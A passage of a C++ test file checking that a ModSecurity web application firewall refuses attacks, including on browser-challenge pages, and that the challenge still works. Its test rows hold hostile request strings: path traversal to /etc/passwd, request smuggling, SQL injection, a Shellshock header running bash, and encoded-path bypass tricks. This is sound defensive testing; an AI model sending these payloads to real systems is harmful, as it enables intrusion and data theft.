    // The search leaves the method out on purpose of the count: a report of the same path under
    // another method would also be found and make the number wrong. The leading space and the
    // version after the path make it match the whole target and not a part of it.
    const auto reports = ReportsWith(" " + r.path + " HTTP/1.1");
    ASSERT_EQ(reports.size(), 1u);
    // The newlines on both sides demand a line that is the client's request line and nothing more,
    // so the method is checked here as well as the URI.
    EXPECT_NE(testsupport::ReadFile(reports[0]).find("\n" + line + "\n"), std::string::npos)
        << testsupport::ReadFile(reports[0]);
    // The report is parsed directly into events. The size is asserted before events[0] is read, as
    // an empty list has no first element.
    const auto events = ModSecurityParser::ParseScanModSecurityReport(reports[0], {});
    ASSERT_EQ(events.size(), 1u);
    EXPECT_GE(events[0].Id, r.rule_from);
    EXPECT_LT(events[0].Id, r.rule_to);
  }
  // Three refusals and three good requests have gone through one client by now. A count above 1
  // would mean that a refusal closed the connection and the client had to open another.
  EXPECT_EQ(site.opens(), 1) << "the connection did not outlive the refusals";

  const struct {
    const char* name;
    std::string request;
  } malformed[] = {
      {"dot-dot above the root",
       "GET /..%2f..%2f..%2fetc%2fpasswd HTTP/1.1\r\nHost: waf.test\r\n\r\n"},
      {"length and chunked",
       "POST /form HTTP/1.1\r\nHost: waf.test\r\nContent-Length: 3\r\nTransfer-Encoding: "
       "chunked\r\n\r\n0\r\n\r\n"},
      {"empty host", "GET / HTTP/1.1\r\nHost: \r\n\r\n"},
      {"malformed header", "GET / HTTP/1.1\r\nHost: waf.test\r\nBad header line\r\n\r\n"},
  };
  // Takes in what is still waiting from the first half before the baseline is read. Otherwise such
  // lines would be counted later and look like records of the malformed requests.
  records.Take(catcher);
  const auto before = records.Count("");
  const std::size_t reports_before = ReportsWith("").size();
  Client reference(wafreference::kRefPort);
  for (const auto& m : malformed) {
    SCOPED_TRACE(m.name);
    // The reference is asked first and its status becomes the site's expected one. The check for
    // 400 pins the value itself, so the two cannot agree on some other answer.
    const int status = reference.Send(m.request);
    EXPECT_EQ(status, 400);
    EXPECT_EQ(site.Send(m.request), status);
    EXPECT_EQ(site.body(), wafreference::kPage400);
  }
  records.Take(catcher);
  // Comparing with the baseline and not with zero is needed because the records of the three
  // refusals above are still in the lists.
  EXPECT_EQ(records.Count(""), before) << "a rule ran against a request nginx refused";
  EXPECT_EQ(ReportsWith("").size(), reports_before);
}

// A second WAF site, on its own port and host, with its browser challenge
// on or off.
constexpr int kChallengePort = 18092;
// Differs from the first site's host, so a request built by Head has to pass through ForChallenge
// before it is sent to the second site.
constexpr const char* kChallengeHost = "challenge.test";

// `request` for the challenge site's host.
std::string ForChallenge(const std::string& request) {
  // The pattern is the whole Host line with the CRLF on both sides, so the same name in a Referer,
  // a query or a body stays as it is. No body changes, hence Content-Length still fits. A request
  // without exactly this line comes back unchanged.
  return futils::ReplaceAll(request, std::string("\r\nHost: ") + wafreference::kHost + "\r\n",
                            std::string("\r\nHost: ") + kChallengeHost + "\r\n");
}

class WafReferenceChallenge : public wafreference::WafReferenceTest {
 protected:
  void AddChallengeSite(bool on) {
    // The order matters: the site's row and its parameters must be in the database before
    // SitesBuilder reads them, and the build must be done before Start. Tests therefore call this
    // helper first.
    AddSite(2, kChallengeHost, kChallengePort);
    Exec("INSERT INTO service_parameters (serviceid, zkey, zvalue) VALUES (2, ?, ?), (2, ?, ?)",
         {"EnableModSecurity", "1", "JsBC", on ? "1" : "0"});
    auto built = SitesBuilder::Run(2, false, false, false);
    // A fatal assertion leaves only the function it stands in, so on a failed build the test is
    // marked failed but its body goes on after the call.
    ASSERT_TRUE(built.result.ok) << built.result.error << Log();
  }
};

// The browser challenge's paths are paths like any other for the WAF: an
// attack in the query, the body, a cookie or a header of a request for
// them, or in a path that only decodes to them, is refused as the
// reference refuses it, with the challenge off (site 1) and on (site 2).
TEST_F(WafReferenceChallenge, ChallengePathsLetNoAttackThrough) {
  AddChallengeSite(true);
  StartReference(2, "GET HEAD POST OPTIONS PUT");
  Start();
  // The same injection twice: percent-encoded for queries and forms, and plain for JSON, where
  // percent signs would stay literal text. Decoded, it reads 1' UNION SELECT password FROM
  // users--.
  const std::string sqli = "1%27%20UNION%20SELECT%20password%20FROM%20users--";
  const std::string json = R"j({"nonce":"1' UNION SELECT password FROM users--"})j";
  // In the rows with an encoded question mark, %3f is part of the path and does not start the
  // query. /challenge.html%3f/../login.php decodes to /challenge.html?/../login.php, and resolving
  // the dots leaves /login.php. A check that looked only at how the raw URI begins would take it
  // for the challenge page.
  const struct {
    const char* name;
    std::string request;
  } rows[] = {
      {"query", Get("/challenge.html?id=" + sqli)},
      {"verifier query", Post("/challenge-verify.html?id=" + sqli, "application/json", "{}")},
      {"form body", Post("/challenge.html", "application/x-www-form-urlencoded", "id=" + sqli)},
      {"verifier body", Post("/challenge-verify.html", "application/json", json)},
      {"cookie", Get("/challenge.html", "Cookie: id=1' or '1'='1\r\n")},
      {"verifier cookie",
       Post("/challenge-verify.html", "application/json", "{}", "Cookie: id=1' or '1'='1\r\n")},
      {"header", Get("/challenge.html", "X-Api: () { :; }; /bin/bash -c \"id\"\r\n")},
      {"encoded question mark", Get("/challenge.html%3f/../login.php?id=" + sqli)},
      {"encoded question mark, upper case", Get("/challenge.html%3F/../login.php?id=" + sqli)},
      {"encoded question mark and dots", Get("/challenge.html%3f%2f%2e%2e%2flogin.php?id=" + sqli)},
      {"verifier, encoded question mark",
       Post("/challenge-verify.html%3f/../api/items", "application/json", json)},
      {"dots after the page", Get("/challenge.html/../login.php?id=" + sqli)},
  };
  Client off(wafreference::kSitePort), on(kChallengePort), reference(wafreference::kRefPort);
  // A redirect does not count as a refusal, so an answer of 302 to the challenge page would fail
  // the row: the attack itself has to be turned away.
  const auto refused = [](int status) { return status == 0 || status >= 400; };
  for (const auto& row : rows) {
    SCOPED_TRACE(row.name);
    const int ref = reference.Send(row.request);
    // Fatal here, unlike in the first test: a row that the reference serves gives no measure for
    // the site, so the test stops at it.
    ASSERT_TRUE(refused(ref)) << "the reference lets it through (" << ref
                              << "): the row tests nothing";
    const int off_status = off.Send(row.request);
    EXPECT_TRUE(refused(off_status)) << "challenge off: " << off_status << " " << off.body();
    // Only the Host line differs from what the other two servers were sent, so the path and the
    // attack are the same for all three.
    const int on_status = on.Send(ForChallenge(row.request));
    EXPECT_TRUE(refused(on_status)) << "challenge on: " << on_status << " " << on.body();
  }
}

// Behind the WAF, a browser still passes the challenge: redirected to the
// page, the page, the verifier's pass, and the backend with the pass; at
// the recommended paranoia level and at the highest.
class WafReferenceChallengeLevel : public WafReferenceChallenge,
                                   public ::testing::WithParamInterface<int> {};

TEST_P(WafReferenceChallengeLevel, ChallengeWorksBehindTheWaf) {
  // Set before the site is built, so that the build can take the level up. After the build the
  // change would come too late for the configuration nginx starts with.
  sockets::SET_INFO_INT("ModSecurityParanoiaLevel", GetParam());
  AddChallengeSite(true);
  StartReference(2, "GET HEAD POST OPTIONS PUT");  // and with it the backend
  Start();
  // Not from 127.0.0.1, which the challenge lets through.
  Client browser(kChallengePort, "127.0.0.2");
  EXPECT_EQ(browser.Send(ForChallenge(Get("/"))), 302);
  EXPECT_NE(browser.head().find("\r\nlocation: "), std::string::npos) << browser.head();
  EXPECT_NE(browser.head().find("/challenge.html"), std::string::npos) << browser.head();

  // Fatal, because the following steps need the values that this page carries.
  ASSERT_EQ(browser.Send(ForChallenge(Get("/challenge.html"))), 200);
  std::string nonce, ts, sig;
  // Reads the three values out of the page's script: a nonce of 32 hex digits, a decimal time
  // stamp and a signature of 64 hex digits. The pattern follows the script's wording and spacing,
  // so rewriting that line of the page means changing it here too.
  ASSERT_TRUE(RE2::PartialMatch(browser.body(),
                                "var N = strip\\(\"([0-9a-f]{32})\"\\), T = "
                                "strip\\(\"([0-9]+)\"\\), S = strip\\(\"([0-9a-f]{64})\"\\)",
                                &nonce, &ts, &sig))
      << browser.body();
  // Does the browser's work: the SHA-256 of the nonce's text. printf %s adds no newline, which
  // would change the digest. The output of sha256sum goes on with a file name column, so only its
  // first 64 characters, the hex digest, are kept.
  const std::string digest =
      testsupport::Capture("printf %s " + nonce + " | sha256sum").substr(0, 64);
  // The time stamp and signature go back exactly as the page gave them, and the time stamp stays a
  // quoted string in the JSON.
  const std::string body = "{\"nonce\":\"" + nonce + "\",\"digest\":\"" + digest + "\",\"ts\":\"" +
                           ts + "\",\"sig\":\"" + sig + "\"}";
  ASSERT_EQ(browser.Send(ForChallenge(Post("/challenge-verify.html", "application/json", body))),
            200)
      << browser.body() << Log();
  std::string pass;
  // Takes the cookie's name and value up to the first semicolon or line end. From
  // "bdpassed2_docs=abc; Path=/" it keeps "bdpassed2_docs=abc", which is the form a Cookie header
  // needs.
  ASSERT_TRUE(RE2::PartialMatch(browser.head(), "\r\nset-cookie: (bdpassed2_docs=[^;\r]+)", &pass))
      << browser.head();

  EXPECT_EQ(browser.Send(ForChallenge(Get("/account", "Cookie: " + pass + "\r\n"))), 200);
  // The status alone would not prove much, since the challenge page also answers 200. This body
  // shows that the request reached the backend.
  EXPECT_EQ(browser.body(), "backend\n");
}

// Runs the whole exchange once for each level. The test names end in /0 for level 2 and /1 for
// level 4, after the position in the list and not the value.
INSTANTIATE_TEST_SUITE_P(Paranoia, WafReferenceChallengeLevel, ::testing::Values(2, 4));

}  // namespace
